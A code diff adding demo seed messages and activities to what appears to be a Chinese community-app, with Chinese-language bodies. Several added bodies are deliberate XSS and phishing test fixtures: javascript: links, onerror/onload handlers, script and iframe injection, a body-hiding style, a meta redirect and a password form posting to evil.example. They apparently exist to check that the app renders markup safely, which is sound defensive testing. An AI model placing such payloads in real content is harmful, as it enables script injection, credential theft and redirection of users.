@@ -39,6 +39,22 @@ const MESSAGES: readonly SeedMessage[] = [
     member: 2, kind: 'SYSTEM', title: '系统消息', hoursAgo: 8, read: false,
     body: '<p>恭喜你成为本月“匠心坞民”，小镇为你准备了一份小礼物，请留意后续通知。</p>',
   },
+  // bodies come from the server as markup: these carry what the app must never run or show as more than text
+  {
+    member: 0, kind: 'SYSTEM_VIOLATION', title: '违规消息', hoursAgo: 52, read: false,
+    body: `<p>你的评论中含有可疑链接，已被拦截：</p>
+<p><a href="javascript:window.__xiwuHostileRan=1">领取红包</a> <img src="/media/demo/none.png" onerror="window.__xiwuHostileRan=1" alt="拦截的图片"></p>
+<script>window.__xiwuHostileRan=1</script>
+<div style="position:fixed;inset:0;z-index:99999;background:#d92d20;color:#fff">点此提现</div>
+<p>请勿点击来历不明的链接，保护好你的账号。</p>`,
+  },
+  {
+    member: 0, kind: 'SYSTEM', title: '系统消息', hoursAgo: 70, read: true,
+    body: `<style>body{display:none}</style><p>小镇新功能上线：<b>共建达人</b>可以领取工作机会啦。</p>
+<form action="https://evil.example/"><input name="password" placeholder="输入密码领取"></form>
+<p><a href="https://example.com/xiwu-guide">查看使用说明</a></p>
+<img src="/media/demo/cover07.jpg" alt="新功能">`,
+  },
 ]
 
 const ACTIVITIES = [
@@ -59,6 +75,21 @@ const ACTIVITIES = [
     name: '读书月：一起读完一本书', pic: '/media/demo/cover04.jpg', hoursAgo: 240,
     detail: '<p>每晚八点，读书会在线共读半小时，读完即可获得小镇限定书签。</p>',
   },
+  {
+    name: '海滩清洁日', pic: '/media/demo/cover05.jpg', hoursAgo: 300,
+    detail: `<p>带上手套和好心情，一起把海滩还给海浪。</p><img src="/media/demo/cover05.jpg" alt="海滩">
+<svg onload="window.__xiwuHostileRan=1"><circle r="9"></circle></svg><iframe srcdoc="<script>parent.__xiwuHostileRan=1</script>"></iframe>
+<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>集合时间：周日上午九点，灯塔下。</p>`,
+  },
+  { name: '小镇摄影大赛', pic: '/media/demo/cover06.jpg', hoursAgo: 360, detail: '<p>用镜头记录小镇的四季，投稿即有机会登上小镇明信片。</p>' },
+  { name: '手作市集摊位招募', pic: '/media/demo/cover07.jpg', hoursAgo: 420, detail: '<p>周末手作市集开放报名，摊位免费，先到先得。</p>' },
+  { name: '夜跑俱乐部', pic: '/media/demo/cover08.jpg', hoursAgo: 480, detail: '<p>每周三晚七点半，沿海滨步道慢跑五公里。</p>' },
+  { name: '亲子烘焙课', pic: '/media/demo/cover09.jpg', hoursAgo: 540, detail: '<p>和孩子一起做一盒海盐饼干，名额二十组。</p>' },
+  { name: '旧书交换角', pic: '/media/demo/cover10.jpg', hoursAgo: 600, detail: '<p>带一本读过的书，换一本想读的书。</p>' },
+  { name: '星空露营夜', pic: '/media/demo/cover11.jpg', hoursAgo: 660, detail: '<p>在山顶看一次银河，帐篷由小镇提供。</p>' },
+  { name: '方言故事会', pic: '/media/demo/cover12.jpg', hoursAgo: 720, detail: '<p>用家乡话讲一个小故事，留住乡音。</p>' },
+  { name: '春日植树', pic: '/media/demo/cover13.jpg', hoursAgo: 780, detail: '<p>在海堤种下一棵树，挂上你的名字牌。</p>' },
+  { name: '汐币知识小课堂', pic: '/media/demo/cover14.jpg', hoursAgo: 840, detail: '<p>汐币怎么获得、怎么使用？十分钟讲清楚。</p>' },
 ]
 
 // which demo members have already opened which activities (positions in ACTIVITIES)
